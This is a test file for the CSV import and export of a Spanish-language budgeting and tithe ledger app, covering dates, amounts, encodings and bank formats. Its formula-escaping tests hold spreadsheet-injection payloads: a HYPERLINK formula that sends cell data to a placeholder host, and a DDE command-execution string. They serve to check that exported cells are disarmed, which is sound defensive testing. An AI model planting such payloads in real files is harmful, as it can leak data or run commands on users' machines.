import { openLedger, type Ledger } from '../../database/__tests__/ledger_fixture';
import { FormatException } from '../../errors';
import type { Row } from '../../platform';
import {
  MAX_BYTES_CSV,
  csvDemasiadoGrande,
  exportarMovimientosCsv,
  faltaEnMapeo,
  leerCsv,
  decidirOrdenColumna,
  decidirOrdenFechas,
  leerFecha,
  leerMonto,
  nombreColumna,
  revisarImportacion,
  sugerirMapeo,
  type DecisionFechas,
  type Mapeo,
  type OpcionesLectura,
  type OrdenFechas,
} from '../ledger_csv';
import { importarMovimientos, movimientosExistentes } from '../ledger_import';

const utf8 = (text: string) => new TextEncoder().encode(text);
/** Latin-1 bytes of a text whose characters are all below U+0100. */
const latin1 = (text: string) => Uint8Array.from(text, (c) => c.charCodeAt(0));

describe('leerFecha', () => {
  it.each<[string, OrdenFechas, string | null]>([
    ['15/03/2026', 'dm', '2026-03-15T00:00:00.000'],
    ['5/3/26', 'dm', '2026-03-05T00:00:00.000'],
    ['31/12/99', 'dm', '1999-12-31T00:00:00.000'],
    ['2026-03-05', 'dm', '2026-03-05T00:00:00.000'],
    [' 29/02/2024 ', 'dm', '2024-02-29T00:00:00.000'],
    // German banks: day first with dots, four or two year digits.
    ['09.12.2025', 'md', '2025-12-09T00:00:00.000'],
    ['08.12.25', 'md', '2025-12-08T00:00:00.000'],
    // Year first with dots or slashes, one or two digits for month and day.
    ['2025.12.04', 'md', '2025-12-04T00:00:00.000'],
    ['2012/3/22', 'dm', '2012-03-22T00:00:00.000'],
    ['2026/03/05', 'dm', '2026-03-05T00:00:00.000'],
    // Month first when the column says so.
    ['07/02/2024', 'md', '2024-07-02T00:00:00.000'],
    ['07/02/2024', 'dm', '2024-02-07T00:00:00.000'],
    ['12/31/2024', 'md', '2024-12-31T00:00:00.000'],
    ['12/31/2024', 'dm', null],
    ['07/02/2024 14:05', 'md', '2024-07-02T00:00:00.000'],
    ['2025-12-09T08:00:00', 'dm', '2025-12-09T00:00:00.000'],
    ['29/02/2026', 'dm', null],
    ['32/01/2026', 'dm', null],
    ['15/13/2026', 'dm', null],
    ['2026.03/05', 'dm', null],
    ['03-15-2026', 'dm', null],
    ['09.12.2025.', 'dm', null],
    ['', 'dm', null],
    ['ayer', 'dm', null],
  ])('%p read %p → %p', (texto, orden, esperado) => {
    expect(leerFecha(texto, orden)).toBe(esperado);
  });
});

describe('decidirOrdenFechas', () => {
  it.each<[string, string[], DecisionFechas]>([
    ['a day over 12 first', ['05/03/2026', '15/03/2026'], { orden: 'dm', ejemplo: null }],
    ['a day over 12 second', ['07/02/2024', '07/15/2024'], { orden: 'md', ejemplo: null }],
    ['no sign', ['07/02/2024', '01/03/2024'], { orden: null, ejemplo: '07/02/2024' }],
    [
      'signs both ways',
      ['03/03/2024', '13/02/2024', '02/13/2024'],
      { orden: null, ejemplo: '13/02/2024' },
    ],
    [
      'dates that read the same either way',
      ['01/01/2024', '5/5/24'],
      { orden: 'dm', ejemplo: null },
    ],
    [
      'only forms of one reading',
      ['09.12.2025', '2025-12-04', 'ayer'],
      { orden: 'dm', ejemplo: null },
    ],
    ['a sign among other forms', ['01.02.2025', '02/13/2025'], { orden: 'md', ejemplo: null }],
  ])('%s', (_case, textos, decision) => {
    expect(decidirOrdenFechas(textos)).toEqual(decision);
  });
});

describe('leerMonto', () => {
  it.each([
    ['1.500.000,50', 1500000.5],
    ['1500.50', 1500.5],
    ['-25.000', -25000],
    ['$ 25.000', 25000],
    ['$-25.000', -25000],
    ['-$ 25.000', -25000],
    ['(1.200,00)', -1200],
    ['25.000-', -25000],
    ['1,500.25', 1500.25],
    ['0,1', 0.1],
    ['0.30', 0.3],
    ['1234,56', 1234.56],
    ['1,234,567', 1234567],
    ['\u00A01 500 000,5', 1500000.5],
    ['+42', 42],
    ['€ 12,50', 12.5],
    ['1.200 COP', 1200],
    ['USD -5', -5],
    ['US$ 3.5', 3.5],
    ['$$5', null],
    ['1.50.000', null],
    ['12,34,5', null],
    ['1.2.3,4', null],
    ['abc', null],
    ['$', null],
    ['', null],
    ['12a', null],
  ])('%p → %p', (texto, esperado) => {
    expect(leerMonto(texto)).toBe(esperado);
  });
});

describe('leerCsv', () => {
  it.each([
    [
      '";" with a BOM',
      utf8('\uFEFFFecha;Monto\r\n01/02/2026;5,5\r\n'),
      ';',
      'UTF-8',
      ['01/02/2026', '5,5'],
    ],
    ['","', utf8('Fecha,Monto\n01/02/2026,"5,5"\n'), ',', 'UTF-8', ['01/02/2026', '5,5']],
    [
      'Latin-1',
      latin1('Fecha;Descripción\n01/02/2026;Café\n'),
      ';',
      'Windows-1252',
      ['01/02/2026', 'Café'],
    ],
    [
      'quotes around ";" and doubled quotes',
      utf8('Fecha;Descripción\n01/02/2026;"Pan; leche y ""queso"""\n'),
      ';',
      'UTF-8',
      ['01/02/2026', 'Pan; leche y "queso"'],
    ],
  ])('%s', (_name, bytes, separador, codificacion, primera) => {
    const leido = leerCsv(bytes);
    expect(leido).toMatchObject({ separador, codificacion });
    expect(leido.registros[0]).toEqual({ linea: 2, campos: primera });
  });

  it('numbers records by the line they start on, past blank lines and quoted line breaks', () => {
    const leido = leerCsv(utf8('a;b\n1;"dos\nlíneas"\n\n3;4\n'));
    expect(leido.encabezados).toEqual(['a', 'b']);
    expect(leido.registros).toEqual([
      { linea: 2, campos: ['1', 'dos\nlíneas'] },
      { linea: 5, campos: ['3', '4'] },
    ]);
  });

  it('skips the lines a bank writes above the header', () => {
    const leido = leerCsv(
      utf8(
        'Banco Ejemplo\nCuenta: 123-456; ahorros\n\nFecha;Concepto;Cargo;Abono\n01/02/2026;Pan;5;\n02/02/2026;Sueldo;;9\n',
      ),
    );
    expect(leido).toMatchObject({
      separador: ';',
      omitidas: 2,
      encabezados: ['Fecha', 'Concepto', 'Cargo', 'Abono'],
    });
    expect(leido.registros.map((r) => r.linea)).toEqual([5, 6]);
  });

  it('keeps a header that lacks the trailing separator of the rows', () => {
    const leido = leerCsv(utf8('Fecha;Concepto;Monto\n01/02/2026;Pan;-5;\n02/02/2026;Té;-3;\n'));
    expect(leido).toMatchObject({ omitidas: 0, encabezados: ['Fecha', 'Concepto', 'Monto'] });
    expect(leido.registros).toHaveLength(2);
  });

  it('finds "," past a first line without separators', () => {
    expect(leerCsv(utf8('Movimientos\nFecha,Monto\n01/02/2026,5\n'))).toMatchObject({
      separador: ',',
      omitidas: 1,
      encabezados: ['Fecha', 'Monto'],
    });
  });

  it('reads the Windows-1252 characters that Latin-1 lacks', () => {
    expect(leerCsv(Uint8Array.from([0x61, 0x0a, 0x80, 0x35])).registros[0].campos).toEqual(['€5']);
  });
});

describe('formulas in exported cells', () => {
  /** The cells of an exported file's one movement, as written and as read back. */
  function exportar(titulo: string, categoria = 'Comida', monto = 4500) {
    const texto = exportarMovimientosCsv([
      { fecha: '2026-03-15T10:20:00.000', titulo, categoria, tipo: 'gasto', monto },
    ]);
    const leido = leerCsv(utf8(texto));
    return { linea: texto.split('\r\n')[1], campos: leido.registros[0].campos };
  }

  it.each([
    [
      '=HYPERLINK("http://x.example/?d="&A1;"Ver")',
      `'=HYPERLINK(""http://x.example/?d=""&A1;""Ver"")`,
    ],
    ["+cmd|'/C calc'!A0", "'+cmd|'/C calc'!A0"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', "'\r=1+1"],
    // A text that already starts with an apostrophe before a formula keeps it.
    ["'=1+1", "''=1+1"],
    // Numbers are not formulas, and other texts stay as they are.
    ['-4500', '-4500'],
    ['+1,5', '+1,5'],
    ["'hola", "'hola"],
    ['Pan = 3', 'Pan = 3'],
  ])('writes %p disarmed and reads it back as it was', (titulo, celda) => {
    const { linea, campos } = exportar(titulo);
    const escrita = linea.slice('15/03/2026;'.length, linea.lastIndexOf(';Comida;'));
    expect(escrita.replace(/^"|"$/g, '')).toBe(celda);
    expect(campos[1]).toBe(titulo);
  });

  it('disarms the category too and keeps the amount a number', () => {
    const { linea, campos } = exportar('Pan', '=1+1', 4500);
    expect(linea).toBe("15/03/2026;Pan;'=1+1;Gasto;-4500");
    expect(campos).toEqual(['15/03/2026', 'Pan', '=1+1', 'Gasto', '-4500']);
  });

  it('takes the apostrophe off a bank file too, and reads the amount', () => {
    const leido = leerCsv(utf8("Fecha;Concepto;Monto\n15/02/2026;'=Pago;'-4500\n"));
    const revision = revisarImportacion(leido, sugerirMapeo(leido.encabezados), []);
    expect(revision.nuevos).toMatchObject([{ titulo: '=Pago', monto: 4500, tipo: 'gasto' }]);
  });
});

describe('files that are not CSV text', () => {
  const refusal = (bytes: Uint8Array, nombre?: string) => {
    try {
      leerCsv(bytes, nombre);
    } catch (error) {
      expect(error).toBeInstanceOf(FormatException);
      return (error as Error).message;
    }
    throw new Error('read without a refusal');
  };

  it.each([
    [
      'a NUL byte',
      Uint8Array.from([...utf8('Fecha;Monto\n01/02/2026;5\n'), 0, 0x35]),
      'línea 3',
      'U+0000',
    ],
    // The start of a PNG image: bytes that are not UTF-8, which were read as Windows-1252.
    [
      'an image',
      Uint8Array.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d]),
      'línea 2',
      'U+001A',
    ],
    [
      'a byte Windows-1252 leaves undefined',
      Uint8Array.from([0x61, 0x3b, 0x62, 0x0a, 0x81, 0x3b, 0x35]),
      'línea 2',
      'U+0081',
    ],
    ['an escape in UTF-8 text', utf8('Fecha;Monto\n01/02/2026;\u001b[2J5\n'), 'línea 2', 'U+001B'],
  ])('refuses %s, naming the line and the character', (_name, bytes, linea, codigo) => {
    const motivo = refusal(bytes, 'extracto.csv');
    expect(motivo).toContain('«extracto.csv» no es un archivo de texto');
    expect(motivo).toContain(linea);
    expect(motivo).toContain(codigo);
  });

  it('refuses UTF-16 with a way out', () => {
    const utf16 = Uint8Array.from([
      0xff,
      0xfe,
      ...Array.from('a;b\n', (c) => [c.charCodeAt(0), 0]).flat(),
    ]);
    expect(refusal(utf16)).toBe(
      'El archivo está guardado en UTF-16. Guárdalo como «CSV UTF-8» en tu hoja de cálculo y elígelo de nuevo.',
    );
  });

  it('reads a file that ends with the Ctrl-Z of old DOS programs', () => {
    const leido = leerCsv(Uint8Array.from([...utf8('Fecha;Monto\r\n01/02/2026;5\r\n'), 0x1a]));
    expect(leido.registros).toEqual([{ linea: 2, campos: ['01/02/2026', '5'] }]);
  });

  it(`refuses a file over ${MAX_BYTES_CSV / 1024 / 1024} MB, saying the limit`, () => {
    const grande = new Uint8Array(MAX_BYTES_CSV + 1).fill(0x35);
    expect(refusal(grande, 'todo.csv')).toBe(csvDemasiadoGrande(MAX_BYTES_CSV + 1, 'todo.csv'));
    expect(csvDemasiadoGrande(90_000_000, 'todo.csv')).toBe(
      '«todo.csv» ocupa 85,8 MB y solo se importan archivos CSV de hasta 10 MB. Exporta periodos más cortos e impórtalos uno a uno.',
    );
    // The limit itself is taken.
    const justo = new Uint8Array(MAX_BYTES_CSV).fill(0x35);
    justo.set(utf8('Fecha;Monto\n01/02/2026;'));
    expect(leerCsv(justo).registros).toHaveLength(1);
  });
});

describe('sugerirMapeo', () => {
  it.each<[string[], Partial<Mapeo>]>([
    [
      ['Fecha', 'Descripción', 'Categoría', 'Tipo', 'Monto'],
      { fecha: 0, descripcion: 1, categoria: 2, tipo: 3, monto: 4, ingreso: null, gasto: null },
    ],
    [
      ['FECHA OPERACIÓN', 'Concepto', 'Cargos', 'Abonos'],
      { fecha: 0, descripcion: 1, gasto: 2, ingreso: 3, monto: null, tipo: null },
    ],
    [['x', 'y'], { fecha: null, descripcion: null, monto: null }],
  ])('%p', (encabezados, esperado) => {
    expect(sugerirMapeo(encabezados)).toMatchObject(esperado);
  });

  it('says what a mapping lacks', () => {
    const base = sugerirMapeo(['Fecha', 'Concepto', 'Importe']);
    expect(faltaEnMapeo(base)).toBeNull();
    expect(faltaEnMapeo({ ...base, fecha: null })).toMatch(/fecha/);
    expect(faltaEnMapeo({ ...base, monto: null })).toMatch(/monto/);
  });
});

describe('bank files as banks write them', () => {
  const ING = [
    'Umsatzanzeige;Datei erstellt am: 10.12.2025 08:00',
    ';Letztes Update: aktuell',
    '',
    'IBAN;DE12 3456 7890 1234 5678 90',
    'Kontoname;Girokonto',
    'Zeitraum;01.12.2025 - 09.12.2025',
    'Saldo;1.234,56;EUR',
    '',
    'Buchung;Valuta;Auftraggeber/Empfänger;Buchungstext;Verwendungszweck;Saldo;Währung;Betrag;Währung',
    '09.12.2025;09.12.2025;REWE Markt;Lastschrift;Einkauf;1.234,56;EUR;-45,20;EUR',
    '08.12.2025;08.12.2025;Arbeitgeber GmbH;Gehalt/Rente;Lohn;1.279,76;EUR;2.500,00;EUR',
  ].join('\r\n');
  const DKB = [
    '"Girokonto";"DE00 1203 0000 0000 0000 00";',
    '""',
    '"Kontostand vom 09.12.2025:";"1.000,00 €"',
    '""',
    '"Buchungsdatum";"Wertstellung";"Status";"Zahlungspflichtige*r";"Zahlungsempfänger*in";"Verwendungszweck";"Umsatztyp";"IBAN";"Betrag (€)";"Gläubiger-ID";"Mandatsreferenz";"Kundenreferenz"',
    '"08.12.25";"08.12.25";"Gebucht";"Max";"Stadtwerke";"Strom Dezember";"Ausgang";"DE00";"-62,50";"";"";""',
    '"01.12.25";"01.12.25";"Gebucht";"Firma";"Max";"Gehalt";"Eingang";"DE00";"2.100";"";"";""',
  ].join('\n');
  const CP1252 = Uint8Array.from(
    'Date;Libellé;Montant\r\n2025.12.04;Café crème €;-3,50\r\n2025.12.05;Virement reçu;150,00\r\n',
    (c) => (c === '€' ? 0x80 : c.charCodeAt(0)),
  );
  const FRANCE =
    "Date de l'opération,Libellé de l'opération,Débit,Crédit\n" +
    '2012/3/22,PRLV SEPA EDF,"45,10",\n2012/3/25,VIR SALAIRE,,"1 800,00"\n';
  const US_CHECKING =
    'Details,Posting Date,Description,Amount,Type,Balance,Check or Slip #\n' +
    'DEBIT,07/02/2024,"STARBUCKS STORE 123",-5.75,DEBIT_CARD,1234.25,,\n' +
    'CREDIT,07/15/2024,"PAYROLL ACME",2500.00,ACH_CREDIT,3734.25,,\n';
  const CARD =
    'Trans Date,Description,Amount\n12/03/2024,AMAZON MKTPLACE,45.99\n' +
    '12/05/2024,PAYMENT THANK YOU,-200.00\n12/15/2024,NETFLIX,15.49\n';
  const AMBIGUOUS = 'Fecha;Concepto;Monto\n05/03/2026;Pan;-4.500\n01/02/2026;Sueldo;1.000.000\n';

  it.each<[string, Uint8Array, OpcionesLectura, OrdenFechas | null, string[][]]>([
    [
      'German ING, day first with dots, under the account lines',
      utf8(ING),
      {},
      'dm',
      [
        ['2025-12-09', 'REWE Markt', 'gasto', '45.2'],
        ['2025-12-08', 'Arbeitgeber GmbH', 'ingreso', '2500'],
      ],
    ],
    [
      'German DKB, two-digit years',
      utf8(DKB),
      {},
      'dm',
      [
        ['2025-12-08', 'Stadtwerke', 'gasto', '62.5'],
        ['2025-12-01', 'Max', 'ingreso', '2100'],
      ],
    ],
    [
      'Windows-1252, year first with dots',
      CP1252,
      {},
      'dm',
      [
        ['2025-12-04', 'Café crème €', 'gasto', '3.5'],
        ['2025-12-05', 'Virement reçu', 'ingreso', '150'],
      ],
    ],
    [
      'French, year first with one-digit months',
      utf8(FRANCE),
      {},
      'dm',
      [
        ['2012-03-22', 'PRLV SEPA EDF', 'gasto', '45.1'],
        ['2012-03-25', 'VIR SALAIRE', 'ingreso', '1800'],
      ],
    ],
    [
      'US checking, month first as a date of the column shows',
      utf8(US_CHECKING),
      {},
      'md',
      [
        ['2024-07-02', 'STARBUCKS STORE 123', 'gasto', '5.75'],
        ['2024-07-15', 'PAYROLL ACME', 'ingreso', '2500'],
      ],
    ],
    [
      'a card statement with charges as positive numbers, signs inverted',
      utf8(CARD),
      { invertirSignos: true },
      'md',
      [
        ['2024-12-03', 'AMAZON MKTPLACE', 'gasto', '45.99'],
        ['2024-12-05', 'PAYMENT THANK YOU', 'ingreso', '200'],
        ['2024-12-15', 'NETFLIX', 'gasto', '15.49'],
      ],
    ],
    [
      'an undecided file read day first',
      utf8(AMBIGUOUS),
      { ordenFechas: 'dm' },
      'dm',
      [
        ['2026-03-05', 'Pan', 'gasto', '4500'],
        ['2026-02-01', 'Sueldo', 'ingreso', '1000000'],
      ],
    ],
    [
      'an undecided file read month first',
      utf8(AMBIGUOUS),
      { ordenFechas: 'md' },
      'md',
      [
        ['2026-05-03', 'Pan', 'gasto', '4500'],
        ['2026-01-02', 'Sueldo', 'ingreso', '1000000'],
      ],
    ],
  ])('%s', (_name, bytes, opciones, orden, movimientos) => {
    const leido = leerCsv(bytes);
    const mapeo = sugerirMapeo(leido.encabezados, leido.registros);
    expect(faltaEnMapeo(mapeo)).toBeNull();
    const revision = revisarImportacion(leido, mapeo, [], opciones);
    expect(revision.malas).toEqual([]);
    expect(revision.ordenFechas).toBe(orden);
    expect(
      revision.nuevos.map((m) => [m.fecha.slice(0, 10), m.titulo, m.tipo, String(m.monto)]),
    ).toEqual(movimientos);
  });

  it('never reads an undecided column one way without asking', () => {
    const leido = leerCsv(utf8(AMBIGUOUS));
    const mapeo = sugerirMapeo(leido.encabezados);
    expect(decidirOrdenColumna(leido, mapeo)).toEqual({ orden: null, ejemplo: '05/03/2026' });
    const revision = revisarImportacion(leido, mapeo, []);
    expect(revision).toMatchObject({ ordenFechas: null, nuevos: [], duplicados: [] });
    expect(revision.malas).toEqual([
      { linea: 2, motivo: 'La fecha «05/03/2026» puede ser día/mes o mes/día.' },
      { linea: 3, motivo: 'La fecha «01/02/2026» puede ser día/mes o mes/día.' },
    ]);
  });

  it("reads the app's own export day first without asking", () => {
    const leido = leerCsv(
      utf8('\uFEFFFecha;Descripción;Categoría;Tipo;Monto\r\n05/03/2026;Pan;Comida;Gasto;-4500\r\n'),
    );
    expect(decidirOrdenColumna(leido, sugerirMapeo(leido.encabezados)).orden).toBe('dm');
  });

  it('without inverting, a card file that writes charges positive reads them as incomes', () => {
    const leido = leerCsv(utf8(CARD));
    const revision = revisarImportacion(leido, sugerirMapeo(leido.encabezados), []);
    expect(revision.nuevos.map((m) => m.tipo)).toEqual(['ingreso', 'gasto', 'ingreso']);
  });
});

describe('header names', () => {
  it.each([
    ['Betrag (EUR)', 'betrag'],
    ['Auftraggeber/Empfänger', 'auftraggeber empfanger'],
    ["Date de l'opération", 'date de l operation'],
    ['  Posting  Date ', 'posting date'],
    ['Libellé', 'libelle'],
  ])('%p compares as %p', (texto, nombre) => {
    expect(nombreColumna(texto)).toBe(nombre);
  });

  it.each<[string[], Partial<Mapeo>]>([
    [['Trans Date', 'Post Date', 'Description', 'Amount'], { fecha: 0, descripcion: 2, monto: 3 }],
    [
      ['Valuta', 'Buchungstag', 'Verwendungszweck', 'Betrag'],
      { fecha: 1, descripcion: 2, monto: 3 },
    ],
    [['Date', 'Libellé', 'Montant'], { fecha: 0, descripcion: 1, monto: 2 }],
    [
      ['Date', 'Description', 'Debit', 'Credit'],
      { fecha: 0, descripcion: 1, monto: null, gasto: 2, ingreso: 3 },
    ],
    [
      ['Buchungstag', 'Soll', 'Haben', 'Buchungstext'],
      { fecha: 0, descripcion: 3, gasto: 1, ingreso: 2 },
    ],
  ])('%p', (encabezados, esperado) => {
    expect(sugerirMapeo(encabezados)).toMatchObject(esperado);
  });

  it('takes a type column only when its values are Ingreso or Gasto', () => {
    const tarjeta = leerCsv(utf8('Date,Description,Type,Amount\n12/15/2024,A,Sale,-5\n'));
    expect(sugerirMapeo(tarjeta.encabezados, tarjeta.registros).tipo).toBeNull();
    const propia = leerCsv(utf8('Fecha;Descripción;Tipo;Monto\n15/12/2024;A;Gasto;5\n'));
    expect(sugerirMapeo(propia.encabezados, propia.registros).tipo).toBe(2);
  });
});

describe('revisarImportacion', () => {
  const revisar = (csv: string, existentes: Row[] = []) => {
    const leido = leerCsv(utf8(csv));
    return revisarImportacion(leido, sugerirMapeo(leido.encabezados), existentes, {
      ordenFechas: 'dm',
    });
  };

  it('reads signed amounts, separate columns, a type column and default categories', () => {
    const firmado = revisar(
      'Fecha;Concepto;Importe\n01/02/2026;Sueldo;1.500.000,50\n2026-02-03;Taxi;-25.000\n',
    );
    expect(firmado.nuevos).toEqual([
      {
        linea: 2,
        fecha: '2026-02-01T00:00:00.000',
        titulo: 'Sueldo',
        monto: 1500000.5,
        tipo: 'ingreso',
        categoria: 'Otro',
      },
      {
        linea: 3,
        fecha: '2026-02-03T00:00:00.000',
        titulo: 'Taxi',
        monto: 25000,
        tipo: 'gasto',
        categoria: 'General',
      },
    ]);
    const columnas = revisar(
      'Fecha,Concepto,Cargo,Abono,Rubro\n1/2/26,Pan,"$ 4.500",,Comida\n1/2/26,Venta,,300,\n',
    );
    expect(columnas.nuevos.map((m) => [m.tipo, m.monto, m.categoria])).toEqual([
      ['gasto', 4500, 'Comida'],
      ['ingreso', 300, 'Otro'],
    ]);
    const tipo = revisar('Fecha;Descripción;Tipo;Monto\n01/02/2026;Renta;Gasto;900\n');
    expect(tipo.nuevos[0]).toMatchObject({ tipo: 'gasto', monto: 900 });
  });

  it('lists each bad row with its line and reason', () => {
    const r = revisar(
      'Fecha;Concepto;Importe;Tipo\n' +
        '31/02/2026;A;1;Gasto\n' +
        ';B;1;Gasto\n' +
        '01/02/2026;;1;Gasto\n' +
        '01/02/2026;D;uno;Gasto\n' +
        '01/02/2026;E;0;Gasto\n' +
        '01/02/2026;F;5;Quizás\n' +
        '01/02/2026;G;5;Ingreso\n',
    );
    expect(r.malas).toEqual([
      { linea: 2, motivo: 'La fecha «31/02/2026» no es válida.' },
      { linea: 3, motivo: 'Falta la fecha.' },
      { linea: 4, motivo: 'Falta la descripción.' },
      { linea: 5, motivo: 'El monto «uno» no es válido.' },
      { linea: 6, motivo: 'El monto es cero.' },
      { linea: 7, motivo: 'El tipo «Quizás» no es Ingreso ni Gasto.' },
    ]);
    expect(r.nuevos.map((m) => m.titulo)).toEqual(['G']);
    const ambos = revisar('Fecha;Concepto;Cargo;Abono\n01/02/2026;X;1;2\n01/02/2026;Y;;\n');
    expect(ambos.malas.map((m) => m.motivo)).toEqual([
      'Tiene ingreso y gasto a la vez.',
      'Falta el monto.',
    ]);
  });

  it('sets aside one row per matching movement of the ledger', () => {
    const existentes: Row[] = [
      { fecha: '2026-02-01T09:15:00.000', tipo: 'gasto', monto: 4500, titulo: 'Pan' },
      { fecha: '2026-02-01T10:00:00.000', tipo: 'ingreso', monto: 4500, titulo: 'Otro' },
    ];
    const r = revisar(
      'Fecha;Concepto;Importe\n01/02/2026; pan ;-4500\n01/02/2026;Pan;-4.500\n02/02/2026;Pan;-4500\n01/02/2026;Pan;4500\n',
      existentes,
    );
    expect(r.duplicados.map((m) => m.linea)).toEqual([2]);
    expect(r.nuevos.map((m) => m.linea)).toEqual([3, 4, 5]);
  });
});

describe('writing an import', () => {
  let l: Ledger;
  beforeEach(async () => {
    l = await openLedger(2026, 3, 10, 9, 30);
  });

  const csv =
    'Fecha;Concepto;Importe\n01/02/2026;Sueldo;1.000.000\n02/02/2026;Taxi;-25.000\n03/02/2026;Venta;1234,56\n';
  const movimientos = () => {
    const leido = leerCsv(utf8(csv));
    return revisarImportacion(leido, sugerirMapeo(leido.encabezados), [], { ordenFechas: 'dm' })
      .nuevos;
  };

  it.each([
    [
      true,
      [
        [1000000, 100000],
        [1234.56, 1234.56 * 0.1],
      ],
    ],
    [false, []],
  ])(
    'with tithes %p writes the movements on their days and the tithes %p',
    async (conDiezmo, diezmos) => {
      expect(await importarMovimientos(movimientos(), { conDiezmo })).toEqual({
        movimientos: 3,
        diezmos: diezmos.length,
      });
      const { transacciones, diezmos: filas } = await l.snapshot();
      expect(transacciones).toEqual([
        {
          id: 1,
          titulo: 'Sueldo',
          monto: 1000000,
          tipo: 'ingreso',
          categoria: 'Otro',
          subtipo_ingreso: 'ocasional',
          fecha: '2026-02-01T00:00:00.000',
        },
        {
          id: 2,
          titulo: 'Taxi',
          monto: 25000,
          tipo: 'gasto',
          categoria: 'General',
          subtipo_ingreso: null,
          fecha: '2026-02-02T00:00:00.000',
        },
        {
          id: 3,
          titulo: 'Venta',
          monto: 1234.56,
          tipo: 'ingreso',
          categoria: 'Otro',
          subtipo_ingreso: 'ocasional',
          fecha: '2026-02-03T00:00:00.000',
        },
      ]);
      expect(filas.map((d) => [d.monto_ingreso, d.monto_diezmo])).toEqual(diezmos);
      expect(filas.map((d) => [d.estado, d.fecha])).toEqual(
        diezmos.length
          ? [
              ['pendiente', '2026-02-01T00:00:00.000'],
              ['pendiente', '2026-02-03T00:00:00.000'],
            ]
          : [],
      );
    },
  );

  it('makes the tithe insertarTransaccion makes for the same income', async () => {
    await l.db.insertarTransaccion('A mano', 1234.56, 'ingreso', 'Otro', 'ocasional');
    await importarMovimientos(movimientos().slice(2), { conDiezmo: true });
    const [aMano, importado] = (await l.snapshot()).diezmos;
    expect({ ...importado, id: 0, fecha: '' }).toEqual({ ...aMano, id: 0, fecha: '' });
  });

  it('writes a long file in its order, across statement batches', async () => {
    const filas = Array.from({ length: 401 }, (_, i) => `01/02/2026;Fila ${i};-${i + 1}`);
    const leido = leerCsv(utf8(`Fecha;Concepto;Importe\n${filas.join('\n')}\n`));
    const { nuevos } = revisarImportacion(leido, sugerirMapeo(leido.encabezados), [], {
      ordenFechas: 'dm',
    });
    await importarMovimientos(nuevos, { conDiezmo: true });
    const escritas = await l.query('SELECT id, titulo, monto FROM transacciones ORDER BY id');
    expect(escritas).toEqual(
      filas.map((_, i) => ({ id: i + 1, titulo: `Fila ${i}`, monto: i + 1 })),
    );
  });

  it('writes nothing when one row fails', async () => {
    await l.failInserts('transacciones', "NEW.titulo = 'Venta'");
    await expect(importarMovimientos(movimientos(), { conDiezmo: true })).rejects.toThrow(
      'fallo forzado',
    );
    const vacio = await l.snapshot();
    expect([vacio.transacciones, vacio.diezmos]).toEqual([[], []]);
  });

  it('export then import gives back the same movements', async () => {
    await l.db.insertarTransaccion('Sueldo; marzo', 1500000.5, 'ingreso', 'Salario', 'ocasional');
    await l.db.insertarTransaccion('Café "grande"', 0.1, 'gasto', 'Comida', null);
    l.at(2025, 12, 31, 23, 59);
    await l.db.insertarTransaccion('Línea\nnueva', 1e-3, 'gasto', 'Ocio', null);
    const original = await l.db.obtenerTransacciones();
    const bytes = utf8(exportarMovimientosCsv(original));
    expect(Array.from(bytes.subarray(0, 3))).toEqual([0xef, 0xbb, 0xbf]);

    const otro = await openLedger(2026, 4, 1);
    const leido = leerCsv(bytes);
    expect(leido.encabezados).toEqual(['Fecha', 'Descripción', 'Categoría', 'Tipo', 'Monto']);
    const revision = revisarImportacion(
      leido,
      sugerirMapeo(leido.encabezados),
      await movimientosExistentes(),
    );
    expect(revision.malas).toEqual([]);
    await importarMovimientos(revision.nuevos, { conDiezmo: false });
    const sinHora = (rows: Row[]) =>
      rows
        .map(({ titulo, monto, tipo, categoria, fecha }) => ({
          titulo,
          monto,
          tipo,
          categoria,
          dia: String(fecha).slice(0, 10),
        }))
        .sort((a, b) => String(a.titulo).localeCompare(String(b.titulo)));
    expect(sinHora(await otro.db.obtenerTransacciones())).toEqual(sinHora(original));

    // A second import of the same file finds every row already there.
    const otraVez = revisarImportacion(
      leido,
      sugerirMapeo(leido.encabezados),
      await movimientosExistentes(),
    );
    expect([otraVez.nuevos.length, otraVez.duplicados.length]).toEqual([0, 3]);
  });

  it('exports amounts with a decimal comma and dates as DD/MM/YYYY', async () => {
    await l.db.insertarTransaccion('Renta', 1500000, 'gasto', 'Servicios', null);
    l.advance(1000);
    await l.db.insertarTransaccion('Bono', 0.5, 'ingreso', 'Otro', 'ocasional');
    const texto = exportarMovimientosCsv(await l.db.obtenerTransacciones());
    expect(texto.slice(1).split('\r\n')).toEqual([
      'Fecha;Descripción;Categoría;Tipo;Monto',
      '10/03/2026;Bono;Otro;Ingreso;0,5',
      '10/03/2026;Renta;Servicios;Gasto;-1500000',
      '',
    ]);
  });
});
